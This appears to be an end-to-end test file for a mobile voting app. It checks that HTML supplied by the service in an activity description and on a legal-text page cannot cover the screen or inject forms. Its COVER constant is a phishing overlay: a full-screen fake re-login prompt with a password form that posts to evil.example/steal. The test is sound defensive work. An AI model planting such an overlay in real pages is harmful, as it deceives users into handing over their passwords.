// HTML from the service on the pages that show it (the create form's description, the legal-text
// page), made to pass for the app: a sign-in form laid over the whole screen by every means the
// markup has. It stays inside its own box, and no form of it reaches the page.
import type { Locator, Page } from 'playwright-core'
import { beforeAll, describe, expect, it } from 'vitest'
import { DEMO_LOGIN, loginViaApi, newPhonePage, setLogin, topPage, topRoute, UI_WAIT, useE2eStack, userInfoViaApi } from './harness.ts'

const stack = useE2eStack()

const COVER =
  '<style>:host{position:fixed;inset:0;z-index:99999}</style>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">' +
  '<p>请重新登录</p>' +
  '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>登录</button></form>' +
  // What the sanitiser keeps, reaching far out of the box: only the box's clip holds these in.
  '<p style="margin:-2000px;width:5000px;height:5000px;background:red">覆盖</p>' +
  '<div style="transform:translate(-50%,-50%) scale(20);background:blue">放大</div>' +
  '</div>'

/** The elements at the four corners of the viewport that belong to `view` (its host or inside it). */
function cornersCoveredBy(view: Locator): Promise<string[]> {
  return view.evaluate((host) => {
    const w = window.innerWidth
    const h = window.innerHeight
    const corners: [string, number, number][] = [
      ['top left', 0, 0],
      ['top right', w - 1, 0],
      ['bottom left', 0, h - 1],
      ['bottom right', w - 1, h - 1],
    ]
    return corners
      .filter(([, x, y]) => {
        const hit = document.elementFromPoint(x, y)
        return !!hit && (hit === host || host.contains(hit))
      })
      .map(([name]) => name)
  })
}

/** Forms and controls from the HTML, on the page or in the view. */
function plantedControls(page: Page, view: Locator): Promise<number> {
  return view.evaluate(
    (host) =>
      host.shadowRoot!.querySelectorAll('form, input, button, select, textarea').length +
      document.querySelectorAll('form[action*="evil.example"], input[type="password"]').length,
  )
}

async function expectContained(page: Page, view: Locator): Promise<void> {
  await expect.poll(() => view.evaluate((el) => el.shadowRoot?.textContent ?? ''), UI_WAIT).toContain('覆盖')
  expect(await cornersCoveredBy(view)).toEqual([])
  expect(await plantedControls(page, view)).toBe(0)
}

describe('service HTML laid over the app', () => {
  let token: string
  let userinfo: Awaited<ReturnType<typeof userInfoViaApi>>
  beforeAll(async () => {
    token = await loginViaApi(stack.service.url, DEMO_LOGIN)
    userinfo = await userInfoViaApi(stack.service.url, token)
  })

  it("stays in the create form's description box", async () => {
    const res = await fetch(`${stack.service.url}/tp.php/home/activity/CreatActivity`, {
      method: 'POST',
      headers: { 'content-type': 'application/json', AUTHORIZATION: token },
      body: JSON.stringify({ title: '覆盖测试', description: COVER, vote_type: '1', starttime: 1900000000, endtime: 1900600000 }),
    })
    const { data } = (await res.json()) as { data: { actid: number } }
    const form = 'subpkg/send_vote/send_vote'
    const page = await newPhonePage(stack.browser, `${stack.service.url}/`)
    await setLogin(page, { token, userinfo })
    await page.goto(`${stack.service.url}/#/${form}?actid=${data.actid}`)
    await expect.poll(() => topRoute(page), UI_WAIT).toBe(form)
    await expectContained(page, topPage(page).locator('.main-section__desc .rich-text'))
    await page.context().close()
  })

  it('stays in the legal-text box', async () => {
    const page = await newPhonePage(stack.browser, `${stack.service.url}/`)
    await page.route('**/tp.php/home/index/agreement', (route) =>
      route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 200, data: { content: COVER } }) }),
    )
    await page.goto(`${stack.service.url}/#/subpkg/html/html?type=agreement`)
    await expect.poll(() => topRoute(page), UI_WAIT).toBe('subpkg/html/html')
    await expectContained(page, topPage(page).locator('.rich-text'))
    await page.context().close()
  })
})
